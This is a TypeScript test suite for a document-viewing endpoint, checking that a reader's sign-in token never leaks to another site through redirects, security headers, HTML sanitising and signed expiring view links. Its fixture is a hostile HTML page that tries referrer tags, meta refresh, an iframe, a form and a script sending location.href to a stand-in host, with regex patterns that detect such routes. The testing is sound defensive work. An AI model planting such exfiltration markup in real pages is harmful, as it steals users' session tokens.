import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { createStore } from '../src/store';
import { DOCUMENT_VIEW_SECONDS } from '../src/services/documentViews';
import { addStaff, consoleCall, dataUrl, staffSignIn, STAFF, tableRows, type ConsoleSession } from './consoleClient';
import { DEMO, newDataDir, post, records, removeDir, signIn, signUp, startServer, TestClock, type Account, type TestServer } from './helpers';
import { openTestDatabase } from './testDatabase';

const OUTSIDE = 'https://outside.example';

/** A document that tries every way of sending its own address, and so the reader's token, to another site. */
const HOSTILE_DOCUMENT = `<!doctype html>
<html lang="it"><head>
<meta charset="utf-8">
<meta name="referrer" content="unsafe-url">
<META NAME="Referrer" CONTENT="unsafe-url">
<meta charset="utf-8" name="referrer" content="unsafe-url">
<meta http-equiv="refresh" content="0;url=${OUTSIDE}/refresh">
<base href="${OUTSIDE}/">
<link rel="stylesheet" href="${OUTSIDE}/style.css" referrerpolicy="unsafe-url">
<style>h1 { color: #1f5f7a; }</style>
<title>Piano di esercizi</title>
</head><body>
<h1 style="font-weight: 300">Piano di esercizi</h1>
<p>Leggi <a href="${OUTSIDE}/link" referrerpolicy="unsafe-url" target="_blank" rel="opener">la guida</a>.</p>
<ul><li>Primo</li><li>Secondo</li></ul>
<table><tr><th>Giorno</th><td colspan="2">Lunedì</td></tr></table>
<img src="${OUTSIDE}/pixel.png" referrerpolicy="unsafe-url"><img src="data:image/png;base64,iVBORw0KGgo=" alt="schema">
<form action="${OUTSIDE}/form" method="get"><input name="q" value="x"><button formaction="${OUTSIDE}/button">Invia</button></form>
<iframe src="${OUTSIDE}/frame" referrerpolicy="unsafe-url"></iframe>
<script>location = '${OUTSIDE}/script?' + location.href</script>
</body></html>`;

/** What of it is a document's own markup, which the reader sees: headings, text, links, lists, tables, inline pictures and styles. */
const DOCUMENT_MARKUP = [
  /^<!doctype html>/,
  /<html lang="it">/,
  /<meta charset="utf-8" ?\/?>/,
  /<title>Piano di esercizi<\/title>/,
  /<style>h1 \{ color: #1f5f7a; \}<\/style>/,
  /<h1 style="font-weight: ?300">Piano di esercizi<\/h1>/,
  new RegExp(`<a href="${OUTSIDE}/link"[^>]*>la guida</a>`),
  /<ul><li>Primo<\/li><li>Secondo<\/li><\/ul>/,
  /<th>Giorno<\/th><td colspan="2">Lunedì<\/td>/,
  /<img src="data:image\/png;base64,iVBORw0KGgo=" alt="schema" ?\/?>/,
];

const texts = (word: string) => ({ title_it: word, title_en: word, description_it: word, description_en: word });

/** What of the hostile document would still reach the outside site, if anything. */
function outsideRoutes(html: string): string[] {
  return [
    [/<meta[^>]*referrer/i, 'a referrer meta element'],
    [/referrerpolicy/i, 'a referrerpolicy attribute'],
    [/http-equiv/i, 'a meta refresh'],
    [/<base\b/i, 'a base address'],
    [/<(link|iframe|script|form|input|button)\b/i, 'an element that loads, runs or sends'],
    [/\b(action|formaction|target)=/i, 'a form action or a link target'],
    [new RegExp(`src="${OUTSIDE}`), 'a picture from outside'],
  ]
    .filter(([pattern]) => (pattern as RegExp).test(html))
    .map(([, what]) => what as string);
}

describe('the document page never hands the reader’s token to another site', () => {
  let server: TestServer;
  let editor: ConsoleSession;
  let demo: Account;
  const clock = new TestClock();
  let uploaded: string;
  let legacy: string;

  const documentAddress = (id: string, who: Account = demo, lang = 'it') =>
    `${server.api}/doc/readsingle.php?id_doc=${id}&lang=${lang}&id=${who.id}&token=${who.token}`;
  /** Opens the address as the app's browser does, one step at a time. */
  const open = async (id: string, who: Account = demo) => {
    const opening = await fetch(documentAddress(id, who), { redirect: 'manual' });
    const location = opening.headers.get('location');
    if (location === null) return { opening, view: null, shown: opening, html: await opening.text() };
    await opening.arrayBuffer();
    const view = new URL(location, opening.url).href;
    const shown = await fetch(view, { redirect: 'manual' });
    return { opening, view, shown, html: await shown.text() };
  };

  before(async () => {
    const dataDir = newDataDir();
    await addStaff(dataDir);
    server = await startServer({ dataDir, options: { clock } });
    editor = await staffSignIn(server, STAFF.editor);
    demo = await signIn(server, DEMO.email, DEMO.password);
    const created = await consoleCall(server, 'POST', '/documents', {
      session: editor,
      body: { ...texts('Piano'), user_id: Number(demo.id), file_it: dataUrl('text/html', HOSTILE_DOCUMENT) },
    });
    assert.equal(created.status, 200, created.text);
    uploaded = String(created.json?.id);
    // As a document uploaded before the console cleaned them: stored as it came.
    const db = await openTestDatabase(dataDir);
    try {
      const body = Buffer.from(HOSTILE_DOCUMENT);
      const stored = { title: { it: 'Vecchio', en: 'Old' }, description: { it: 'Vecchio', en: 'Old' }, userId: Number(demo.id), position: 9 };
      legacy = String(await createStore(db).content.insertDocument({ ...stored, contentType: 'text/html; charset=utf-8', body: { it: body, en: body } }));
    } finally {
      await db.close();
    }
  });
  after(async () => {
    await server.close();
    removeDir(server.dataDir);
  });

  it('sends the browser on to an address without the token, and that reply carries the token nowhere but keeps the document', async () => {
    for (const [what, id] of [
      ['uploaded in the console', () => uploaded],
      ['stored before the console cleaned documents', () => legacy],
    ] as const) {
      const { opening, view, shown, html } = await open(id());
      assert.equal(opening.status, 303, what);
      assert.deepEqual([opening.headers.get('cache-control'), opening.headers.get('referrer-policy')], ['no-store', 'no-referrer'], what);
      assert.ok(view !== null && view.startsWith(`${server.api}/doc/view/`), `${what}: ${view}`);
      assert.equal(shown.status, 200, what);
      const headers = [...shown.headers].map(([name, value]) => `${name}: ${value}`).join('\n');
      for (const [where, text] of [['address', view], ['headers', headers], ['page', html]]) {
        assert.ok(!text.includes(demo.token), `${what}: the token is in the ${where}`);
      }
      assert.equal(shown.headers.get('referrer-policy'), 'no-referrer', what);
      assert.equal(shown.headers.get('cache-control'), 'no-store', what);
      const policy = (shown.headers.get('content-security-policy') ?? '').split(';').map((directive) => directive.trim());
      for (const directive of ['sandbox', "form-action 'none'", "default-src 'none'", "base-uri 'none'"]) assert.ok(policy.includes(directive), `${what}: ${directive} in ${policy.join('; ')}`);
      assert.ok(!policy.some((directive) => directive.startsWith('script-src')), what);
      assert.deepEqual(outsideRoutes(html), [], what);
      for (const kept of DOCUMENT_MARKUP) assert.match(html, kept, what);
    }
  });

  it('stores an uploaded HTML document cleaned, and serves a PDF as it came', async () => {
    const [stored] = await tableRows(server.dataDir, 'SELECT body_it, body_en FROM documents WHERE id = ?', Number(uploaded));
    for (const body of [stored?.body_it, stored?.body_en]) {
      assert.ok(Buffer.isBuffer(body));
      assert.deepEqual(outsideRoutes(body.toString('utf8')), []);
      assert.match(body.toString('utf8'), /Piano di esercizi/);
    }
    const pdf = Buffer.from('%PDF-1.4\n1 0 obj << /URI (https://outside.example/) >> endobj\n%%EOF\n');
    const created = await consoleCall(server, 'POST', '/documents', { session: editor, body: { ...texts('Pdf'), user_id: Number(demo.id), file_it: dataUrl('application/pdf', pdf) } });
    const { opening, shown } = await open(String(created.json?.id));
    assert.equal(opening.status, 303);
    assert.equal(shown.headers.get('content-type'), 'application/pdf');
    assert.equal(shown.headers.get('cache-control'), 'no-store');
    assert.deepEqual(Buffer.from(await (await fetch(shown.url)).arrayBuffer()), pdf);
  });

  it('opens the document at that address for a few minutes only, and only the one it was made for', async () => {
    const { view, html } = await open(uploaded);
    assert.ok(view !== null);
    const [key = ''] = view.split('/').slice(-1);
    const [id, lang, owner, expiry, signature = ''] = key.split('.');
    const flipped = `${signature.slice(0, -1)}${signature.endsWith('0') ? '1' : '0'}`;
    const forged: [string, string][] = [
      ['another document', `${legacy}.${lang}.${owner}.${expiry}.${signature}`],
      ['the other language', `${id}.${lang === 'it' ? 'en' : 'it'}.${owner}.${expiry}.${signature}`],
      ['everyone as owner', `${id}.${lang}.0.${expiry}.${signature}`],
      ['a later expiry', `${id}.${lang}.${owner}.${Number(expiry) + 3600}.${signature}`],
      ['another signature', `${id}.${lang}.${owner}.${expiry}.${flipped}`],
      ['a signature in capitals', `${id}.${lang}.${owner}.${expiry}.${signature.toUpperCase()}`],
      ['no signature', `${id}.${lang}.${owner}.${expiry}`],
      ['the sign-in token', demo.token],
    ];
    for (const [what, forgedKey] of forged) {
      const reply = await fetch(`${server.api}/doc/view/${forgedKey}`);
      assert.equal(reply.status, 404, what);
      assert.match(reply.headers.get('content-type') ?? '', /^text\/html/, what);
      assert.doesNotMatch(await reply.text(), /Piano di esercizi/, what);
    }
    // Reloaded within its time, the page shows again.
    clock.advance((DOCUMENT_VIEW_SECONDS - 1) * 1000);
    assert.equal(await (await fetch(view)).text(), html);
    clock.advance(1000);
    const expired = await fetch(view);
    assert.equal(expired.status, 410);
    assert.match(await expired.text(), /Pagina scaduta/);
    // The app's address, opened again, gives a new one.
    assert.equal((await open(uploaded)).shown.status, 200);
  });

  it('stops opening the document once it is another user’s, and never opens one that is not the reader’s', async () => {
    const { view } = await open(uploaded);
    assert.ok(view !== null);
    const other = await signUp(server);
    const moved = await consoleCall(server, 'PUT', `/documents/${uploaded}`, { session: editor, body: { ...texts('Piano'), user_id: Number(other.id) } });
    assert.equal(moved.status, 200, moved.text);
    assert.equal((await fetch(view)).status, 404);
    const refused = await open(uploaded);
    assert.deepEqual([refused.opening.status, refused.view], [404, null]);
    const listed = records(await post(server, '/doc/read.php', { ...other, lang: 'it' }));
    assert.ok(listed.some((doc) => doc.id === uploaded));
    assert.equal((await open(uploaded, other)).shown.status, 200);
  });

  it('opens at any server process of the database the address another one made', async () => {
    const { view, html } = await open(legacy);
    assert.ok(view !== null);
    const second = await startServer({ dataDir: server.dataDir, options: { clock } });
    try {
      const reply = await fetch(view.replace(server.origin, second.origin));
      assert.equal(reply.status, 200);
      assert.equal(await reply.text(), html);
    } finally {
      await second.close();
    }
  });
});
